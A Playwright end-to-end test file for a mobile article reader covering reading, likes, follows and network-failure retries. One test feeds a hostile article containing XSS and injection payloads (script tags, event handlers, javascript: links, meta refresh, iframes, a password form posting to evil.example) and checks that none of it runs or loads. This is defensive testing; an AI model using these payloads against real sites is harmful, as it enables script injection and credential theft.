import type { Page } from 'playwright';
import { expect, test } from 'vitest';
import { openPage } from './panel';
import { openPhone, press, takePageErrors } from './phone';

/** A phone on which nobody has logged in, as anybody may read articles. */
async function openReader() {
  const { phone, app } = await openPhone();
  await press(app, '同意');
  await app.getByRole('button', { name: '手机号登录' }).waitFor();
  return {
    phone,
    app,
    /** What lies on top. */
    page: app.locator('[data-opaque]').last(),
    openArticle: (id = '17666474540323656139') => openPage(phone, '/flarn/article', { id }),
  };
}

const isPressed = { pressed: true };

test('an article is read to its end, looked at, liked, disliked and followed', async () => {
  const { phone, app, page, openArticle } = await openReader();
  await openArticle();
  await page.getByRole('heading', { name: '手机也能拍出好照片' }).waitFor();
  await page.getByText('祝你拍得开心').scrollIntoViewIfNeeded();

  await page.getByRole('button', { name: '图片2' }).click();
  await app.getByText('2 / 3').waitFor();
  await press(app, '关闭');
  await app.getByText('2 / 3').waitFor({ state: 'detached' });

  for (const name of ['赞 1789', '踩 25']) {
    await page.getByRole('button', { name }).click();
    await page.getByRole('button', { name, ...isPressed }).waitFor();
  }
  // Sooner it would be the second tap of a double tap.
  await phone.waitForTimeout(400);
  await page.getByRole('button', { name: '赞 1789' }).click();
  await page.getByRole('button', { name: '赞 1789', pressed: false }).waitFor();
  await page.getByRole('button', { name: '+ 关注' }).click();
  await page.getByRole('button', { name: '已关注' }).waitFor();

  await press(phone, 'Back');
  await app.getByRole('button', { name: '手机号登录' }).waitFor();
});

const run = 'top.hasRun = true';
const pictures = [
  'https://pictures.example/1',
  'https://pictures.example/2?zq_param_str=a&b=S%3Ac',
];
const evil = 'https://evil.example';

/** Tries to run, load or cover something in every way that markup has. */
const attack = {
  id: '666',
  title: `<img src=${evil}/title onerror="${run}">标题`,
  content: `<base href="${evil}/"><meta http-equiv="refresh" content="0;url=${evil}/refresh">
    <style>@import "${evil}/style"; * { display: none }</style>
    <link rel="stylesheet" href="${evil}/sheet">
    <p style="position:fixed;inset:0;background:url(${evil}/cover)" onpointerover="${run}">正文</p>
    <script>${run}</script><scr<br>ipt>${run}</scr<br>ipt><script src="${evil}/script"></script>
    <svg onload="${run}"><script>${run}</script><image href="${evil}/image"/></svg>
    <img src="x" onerror="${run}"><img src="/evil.example"><img src="${pictures[1]}" srcset="${evil}/set">
    <iframe src="${evil}/frame"></iframe><object data="${evil}/object"></object>
    <iframe srcdoc="<script>${run}</script>"></iframe>
    <video src="${evil}/video" poster="${evil}/poster" autoplay></video>
    <form action="${evil}/form"><input name="password" autofocus onfocus="${run}"><button>登录</button></form>
    <p><a href="javascript:${run}">链接</a> <a href="${evil}/link" target="_top">网址</a></p>
    <!--{img:0}--><!--{img:1}-->`,
  thumbnails: [{ url: pictures[0] }, { url: `javascript:${run}` }],
  source_info: { name: `<b onclick="${run}">作者</b>`, image: `data:text/html,${evil}` },
};

/** Keeps the addresses on these hosts, whoever asks for them in whatever way. */
async function watchStrangers(phone: Page) {
  // Old browsers ask again for what a test answers.
  const asked = new Set<string>();
  phone.on('request', (request) => {
    if (request.url().includes('.example')) asked.add(`${request.resourceType()} ${request.url()}`);
  });
  const body = '<svg xmlns="http://www.w3.org/2000/svg" width="300" height="200"/>';
  await phone.route('https://*.example/**', (route) =>
    route.fulfill({ contentType: 'image/svg+xml', body }),
  );
  return asked;
}

test('an article that attacks can be read, and nothing of it runs or loads but its pictures', async () => {
  const { phone, app, page, openArticle } = await openReader();
  const asked = await watchStrangers(phone);
  await phone.route('**/strema/item/*', (route) => route.fulfill({ json: { data: attack } }));
  const address = phone.url();
  await openArticle();
  for (const text of [attack.title, attack.source_info.name, '正文']) {
    await page.getByText(text, { exact: true }).click();
  }
  for (const text of ['链接', '网址']) await page.getByText(text).click();
  await page.getByRole('button', { name: '图片1' }).click();
  await app.getByText('1 / 1').waitFor();
  const picture = app.locator('[aria-current] img').last();
  await expect.poll(() => picture.getAttribute('src')).toBe(pictures[0]);
  await press(app, '关闭');

  expect([...asked].sort()).toEqual(pictures.map((url) => `image ${url}`));
  expect(await phone.evaluate(() => 'hasRun' in window)).toBe(false);
  expect(phone.url()).toBe(address);
  expect(await page.getByRole('textbox').count()).toBe(0);
});

test('without the server nothing shows as done, and a second try does it', async () => {
  const { phone, page, openArticle } = await openReader();
  await phone.route('**/content/**', (route) => route.abort());
  await openArticle();
  await page.getByText('文章找不到了').waitFor();
  await page.getByRole('button', { name: '返回' }).click();
  await phone.unrouteAll();
  await openArticle();
  await page.getByRole('button', { name: '赞 1789' }).waitFor();

  await phone.route('**/interact/*', (route) => route.abort());
  for (const name of ['赞 1789', '+ 关注']) {
    const button = page.getByRole('button', { name });
    await Promise.all([phone.waitForEvent('requestfailed'), button.click()]);
  }
  await phone.unrouteAll();
  await page.getByRole('button', { name: '+ 关注' }).waitFor();
  await page.getByRole('button', { name: '赞 1789', pressed: false }).click();
  await page.getByRole('button', { name: '赞 1789', ...isPressed }).waitFor();
  await page.getByRole('button', { name: '+ 关注' }).click();
  await page.getByRole('button', { name: '已关注' }).waitFor();
  for (const error of takePageErrors()) expect(error).toContain('net::ERR_FAILED');
});
